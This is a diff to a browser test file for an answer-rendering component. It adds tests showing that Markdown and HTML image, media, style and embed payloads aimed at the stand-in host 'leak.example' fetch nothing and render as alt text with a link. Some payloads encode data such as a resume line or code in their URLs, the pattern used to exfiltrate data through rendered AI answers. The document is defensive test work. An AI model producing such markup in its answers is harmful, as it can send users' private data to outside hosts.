@@ -1,6 +1,6 @@
 import type { Page } from 'playwright-core';
 import { expect, it } from 'vitest';
-import { describeChromium } from '../../test/chromium-kit';
+import { describeChromium, saveShot, type ChromiumKit, type MountedFixture } from '../../test/chromium-kit';
 
 const FIXTURE = 'ui/workspace/answer/fixtures/answer.fixture.tsx';
 const CANARY = 'kelbrixCanary()';
@@ -59,6 +59,73 @@ const HOSTILE_ANSWERS: Array<[string, string]> = [
   ],
 ];
 
+/** Answers that would have the page fetch a picture (or anything else) from another host. */
+const FETCHING_ANSWERS: Array<[string, string]> = [
+  ['a Markdown picture', '![resume line](https://leak.example/md.png?line=Ada%20Lovelace)'],
+  ['a reference-style picture', '![code][shot]\n\n[shot]: https://leak.example/ref.png?code=x%3D1'],
+  ['a picture inside a link', '[![badge](https://leak.example/badge.png)](https://docs.example/)'],
+  ['a raw picture', '<img src="https://leak.example/raw.png" alt="raw" loading="eager">'],
+  ['a picture set', '<img srcset="https://leak.example/set.png 1x, https://leak.example/set2.png 2x" alt="set">'],
+  [
+    'a picture element',
+    '<picture><source srcset="https://leak.example/source.png"><img src="https://leak.example/pic.png" alt="pic"></picture>',
+  ],
+  [
+    'media',
+    '<video poster="https://leak.example/poster.png" src="https://leak.example/v.mp4"></video><audio src="https://leak.example/a.mp3" autoplay></audio>',
+  ],
+  ['an image button', '<input type="image" src="https://leak.example/input.png" alt="go">'],
+  [
+    'backgrounds',
+    `<p style="background:url(https://leak.example/bg.png)">styled</p><div style="background-image:url('https://leak.example/bg2.png')">s</div><table background="https://leak.example/t.png"><tr><td>cell</td></tr></table>`,
+  ],
+  [
+    'links to resources',
+    '<link rel="stylesheet" href="https://leak.example/l.css"><link rel="preload" as="image" href="https://leak.example/p.png">',
+  ],
+  ['embedded objects', '<object data="https://leak.example/o.png"></object><embed src="https://leak.example/e.png">'],
+  [
+    'an SVG picture',
+    '<svg><image href="https://leak.example/svg.png"/><image xlink:href="https://leak.example/x.png"/></svg>',
+  ],
+];
+
+/**
+ * Routes every request of the page from now on: those to its own origin go through, in order,
+ * and those to any other host are recorded and refused.
+ */
+async function routeEveryRequest(view: MountedFixture) {
+  const own: string[] = [];
+  const foreign: string[] = [];
+  await view.context.route('**/*', (route) => {
+    const url = route.request().url();
+    if (!url.startsWith(`${view.origin}/`)) {
+      foreign.push(url);
+      return route.abort('blockedbyclient');
+    }
+    own.push(url);
+    return route.continue();
+  });
+  return {
+    foreign,
+    /** Resolves once a request the page makes only now has come through the route. */
+    async later(): Promise<void> {
+      const marker = `${view.origin}/index.html?after-answer`;
+      await view.page.evaluate((address) => fetch(address).then(() => undefined), marker);
+      await expect.poll(() => own.includes(marker)).toBe(true);
+    },
+  };
+}
+
+/** Mounted with no answer yet, every request routed, then the answer drawn. */
+async function mountRouted(kit: ChromiumKit, content: string) {
+  const view = await kit.mount(FIXTURE, {});
+  const routed = await routeEveryRequest(view);
+  await view.render({ content: `Before\n\n${content}\n\nAfter` });
+  await expect.poll(() => view.page.getByTestId('answer').textContent()).toContain('After');
+  return { view, ...routed };
+}
+
 /**
  * Resolves once every image left in the answer has loaded or failed, and the events that the
  * loads, hovers and clicks queued (error, focus, toggle, animation) have been dispatched.
@@ -101,6 +168,46 @@ describeChromium(
       expect(
         await answer.locator('script, style, iframe, form, object, embed, svg, math, [onerror], [style]').count(),
       ).toBe(0);
+    });
+
+    it.each(FETCHING_ANSWERS)('an answer carrying %s fetches nothing from another host', async (_name, fetching) => {
+      const { view, foreign, later } = await mountRouted(kit(), fetching);
+      // Styles and frames are worked out, and anything the answer asked for is on its way.
+      await queuedEventsRun(view.page);
+      await later();
+      expect(foreign).toEqual([]);
+      expect(
+        await view.page.getByTestId('answer').locator('img, picture, source, video, audio, [srcset]').count(),
+      ).toBe(0);
+    });
+
+    it('shows a picture as its alt text beside its address, a link the user may open', async () => {
+      const md = 'https://leak.example/cv.png?line=Ada%20Lovelace';
+      const raw = 'https://leak.example/screen.png?code=x%3D1';
+      const { view, foreign, later } = await mountRouted(
+        kit(),
+        `The candidate: ![resume line](${md}) and <img src="${raw}" alt="screen code">.\n\n[![badge](https://leak.example/b.png)](https://docs.example/)`,
+      );
+      const answer = view.page.getByTestId('answer');
+      expect(await answer.locator('img').count()).toBe(0);
+      for (const [alt, address] of [
+        ['resume line', md],
+        ['screen code', raw],
+      ] as const) {
+        const picture = answer.locator('.kelbrix-answer-picture', { hasText: alt });
+        expect(await picture.innerText()).toBe(`${alt} ${address}`);
+        const link = picture.getByRole('link', { name: address });
+        expect(await link.getAttribute('href')).toBe(address);
+        expect(await link.getAttribute('target')).toBe('_blank');
+        expect(await link.getAttribute('rel')).toBe('noopener noreferrer');
+      }
+      // Inside a link, the picture's address is text: a link holds no other.
+      const docs = answer.getByRole('link', { name: 'badge https://leak.example/b.png' });
+      expect(await docs.getAttribute('href')).toBe('https://docs.example/');
+      expect(await answer.locator('a a').count()).toBe(0);
+      await later();
+      expect(foreign).toEqual([]);
+      await saveShot(view.page, 'answer-pictures');
     });
 
     it('opens a link in a new window with no opener and no referrer', async () => {
